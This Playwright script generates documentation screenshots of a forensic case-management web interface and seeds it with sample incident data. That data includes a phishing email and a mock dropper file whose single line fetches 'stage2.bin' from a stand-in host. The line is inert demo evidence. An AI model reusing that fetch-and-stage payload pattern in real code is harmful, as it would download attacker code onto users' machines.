// Fills a session with sample data and photographs each view of the web interface at
// desktop width and at 375 pixels into docs/web_<view>_<desktop|mobile>.png.
// Run: QUARN_BIN=build/quarn node tests/web/make_screenshots.mjs
import { mkdirSync } from 'node:fs';
import { join } from 'node:path';
import { SOURCE_DIR, offline, startServer, launchBrowser, pageApi } from './harness.mjs';

const VIEWS = ['case', 'evidence', 'capture', 'selectors', 'tags', 'generate'];
const SIZES = { desktop: { width: 1280, height: 860 }, mobile: { width: 375, height: 812 } };
const docs = join(SOURCE_DIR, 'docs');
mkdirSync(docs, { recursive: true });

const server = await startServer();
const browser = await launchBrowser();
try {
  const context = await browser.newContext({ viewport: SIZES.desktop, deviceScaleFactor: 1 });
  await offline(context);
  const page = await context.newPage();
  await page.goto(server.loginUrl);
  const outputDir = join(server.home, 'packages');
  await pageApi(page, 'POST', '/api/case', {
    case_number: '2026-IR-001', case_name: 'Phishing Investigation', examiner: 'A. Examiner',
    organization: 'Example Corp SOC', agency: 'RCMP', classification: 'CONFIDENTIAL',
    description: 'Credential phishing campaign against the finance team.', output_dir: outputDir,
  });
  await page.evaluate(async () => {
    const files = [
      ['auth.log', 'logs', 'Failed password for admin from 203.0.113.77\nAccepted password for admin\n'],
      ['phish_email.eml', 'communications', 'From: billing@secure-invoice-payments.xyz\nhttp://secure-invoice-payments.xyz/login\n'],
      ['invoice_dropper.js', 'malware', 'fetch("http://cdn-update-check.top/stage2.bin")\n'],
    ];
    // Through the page's own upload, so the view shows each file's progress row.
    for (const [name, category, text] of files) {
      document.getElementById('evidence-category').value = category;
      await uploadFiles([new File([text], name, { lastModified: Date.UTC(2026, 2, 14, 9, 14) })]);
    }
  });
  await pageApi(page, 'POST', '/api/selectors', { value: 'admin', type: 'keyword', priority: 'high', description: 'Targeted account' });
  await pageApi(page, 'POST', '/api/selectors', { value: 'secure-invoice-payments', type: 'keyword', priority: 'critical', description: 'Phishing domain' });
  await pageApi(page, 'POST', '/api/tags/apply', { evidence_id: 'WEB-000002', tag_name: 'key-evidence' });
  await pageApi(page, 'POST', '/api/tags/apply', { evidence_id: 'WEB-000003', tag_name: 'malware' });
  await pageApi(page, 'POST', '/api/important/toggle', { evidence_id: 'WEB-000002' });
  await pageApi(page, 'POST', '/api/notes/add', { evidence_id: 'WEB-000002', content: 'Original phishing email as received by the victim.', note_type: 'finding' });
  await pageApi(page, 'POST', '/api/notes/add', { evidence_id: '', content: 'Victim reported the email at 09:14 local time.', note_type: 'general' });

  await page.click('.tab-btn[data-tab="capture"]');
  await page.fill('#capture-caption', 'Phishing landing page');
  await page.click('text=Take Screenshot');
  await page.waitForFunction(() => document.getElementById('capture-count').textContent === '1');
  await page.click('#btn-record');
  await page.waitForFunction(() => recordedChunks.length > 0);
  await page.click('#btn-record');
  await page.waitForFunction(() => document.getElementById('capture-count').textContent === '2');

  await page.click('.tab-btn[data-tab="generate"]');
  await page.click('#btn-generate');
  await page.locator('#download-card').waitFor({ state: 'visible', timeout: 60000 });

  for (const [size, viewport] of Object.entries(SIZES)) {
    await page.setViewportSize(viewport);
    for (const view of VIEWS) {
      await page.click(`.tab-btn[data-tab="${view}"]`);
      await page.waitForTimeout(400);
      await page.evaluate(() => document.getElementById('toast-container').replaceChildren());
      await page.screenshot({ path: join(docs, `web_${view}_${size}.png`), fullPage: true });
    }
  }
  console.log('screenshots written to ' + docs);
} finally {
  await browser.close();
  await server.stop();
}
